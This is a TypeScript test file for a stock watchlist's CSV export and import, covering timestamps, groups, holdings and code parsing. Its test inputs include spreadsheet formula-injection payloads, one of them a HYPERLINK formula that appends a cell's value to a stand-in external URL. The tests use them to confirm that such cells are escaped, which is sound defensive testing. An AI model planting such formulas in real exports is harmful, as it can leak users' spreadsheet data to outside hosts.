import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { WatchlistEntry } from '../../../stocks/watchlist/data/watchlist-models';
import { codesFromText, importLinesFromText, watchlistCsv } from './watchlist-csv';

/**
 * The fixed time is 01:30 UTC, so 09:30 in Beijing, eight hours ahead.
 */
const entry = (code: string, name: string | undefined, market?: string, deleted = false) =>
  new WatchlistEntry({ code, name, market, deleted, updatedAt: '2025-01-06T01:30:00.000Z' });

describe('watchlist export', () => {
  it('writes a byte-order mark, the header and the live entries with Beijing times', () => {
    const csv = watchlistCsv([
      entry('600519', '贵州茅台', 'sh'),
      entry('00700', '腾讯控股', 'hk', true),
      new WatchlistEntry({ code: 'BRK.B', name: '伯克希尔, B' }),
    ]);
    expect(csv).toBe(
      '\uFEFFcode,name,market,added_at,groups,quantity,cost,bought_on\r\n' +
        '600519,贵州茅台,sh,2025-01-06 09:30:00,,,,\r\n' +
        'BRK.B,"伯克希尔, B",,,,,,',
    );
  });

  it.each([
    { name: 'a formula', text: '=HYPERLINK("http://x")' },
    { name: 'a plus', text: '+1' },
    { name: 'a minus', text: '-2+3' },
    { name: 'an at sign', text: '@SUM(A1)' },
    {
      name: 'a formula with a line break after it',
      text: '=HYPERLINK("https://x.example/?"&A2,"看")\n',
    },
    { name: 'a formula with lines after it', text: '+1\r\nmore' },
    { name: 'a tab first', text: '\t=1' },
    { name: 'a carriage return first', text: '\r=1' },
  ])('writes a name that a spreadsheet would run ($name) as text', ({ text }) => {
    const [row] = Papa.parse<string[]>(watchlistCsv([entry('AAPL', text)]).slice(1)).data.slice(1);
    expect(row).toEqual(['AAPL', `'${text}`, '', '2025-01-06 09:30:00', '', '', '', '']);
  });

  it('writes groups and holdings, and reads them back with the codes', () => {
    const entries = [entry('600519', '贵州茅台', 'sh'), entry('AAPL', 'Apple', 'nasdaq')];
    const csv = watchlistCsv(entries, {
      groups: [
        { id: 2, name: '-做空', codes: ['AAPL'] },
        { id: 1, name: '长线', codes: ['600519', 'AAPL'] },
      ],
      holdings: [{ code: 'AAPL', quantity: 0.5, cost: 180.25, boughtOn: '2024-12-31' }],
    });
    expect(csv.split('\r\n').slice(1)).toEqual([
      '600519,贵州茅台,sh,2025-01-06 09:30:00,长线,,,',
      // A group name that begins like a formula is guarded like any cell.
      'AAPL,Apple,nasdaq,2025-01-06 09:30:00,"\'-做空、长线",0.5,180.25,2024-12-31',
    ]);
    expect(importLinesFromText(csv)).toEqual([
      { code: '600519', detail: { groups: ['长线'], quantity: '', cost: '', boughtOn: '' } },
      {
        code: 'AAPL',
        detail: {
          groups: ['-做空', '长线'],
          quantity: '0.5',
          cost: '180.25',
          boughtOn: '2024-12-31',
        },
      },
    ]);
  });

  it('reads back as the codes it wrote', () => {
    const entries = [entry('600519', '贵州茅台', 'sh'), entry('BRK.B', '=x', 'nyse')];
    expect(codesFromText(watchlistCsv(entries))).toEqual(['600519', 'BRK.B']);
  });
});

describe('codes of a file or pasted text', () => {
  it.each([
    {
      name: 'a plain list with blank lines',
      text: '600519\n\n  00700  \r\nAAPL\n',
      codes: ['600519', '00700', 'AAPL'],
    },
    {
      name: 'a CSV with a header',
      text: 'code,name\nSH600519,贵州茅台\n0700.HK,腾讯',
      codes: ['SH600519', '0700.HK'],
    },
    {
      name: 'a CSV without a header',
      text: '600519.SH,贵州茅台\n00700,腾讯',
      codes: ['600519.SH', '00700'],
    },
    { name: 'a Chinese header', text: '股票代码,名称\n600519,贵州茅台', codes: ['600519'] },
    {
      name: 'semicolons between columns',
      text: 'Symbol;Name\nAAPL;Apple\nMSFT;Microsoft',
      codes: ['AAPL', 'MSFT'],
    },
    {
      name: 'tabs, as pasted from a spreadsheet',
      text: '600519\t贵州茅台\n000858\t五粮液',
      codes: ['600519', '000858'],
    },
    {
      name: 'quoted cells',
      text: '"600519","贵州茅台, 白酒"\n"AAPL","Apple"',
      codes: ['600519', 'AAPL'],
    },
    { name: 'a byte-order mark', text: '\uFEFFcode\n600519', codes: ['600519'] },
    { name: "cells marked as text with '", text: "'600519\n'00700", codes: ['600519', '00700'] },
    { name: 'nothing but blanks', text: ' \n\n\t\n', codes: [] },
  ])('reads $name', ({ text, codes }) => {
    // Spelling is kept, so SH600519 and 0700.HK come back unchanged; only blanks, a leading
    // apostrophe and a header cell go.
    expect(codesFromText(text)).toEqual(codes);
  });
});
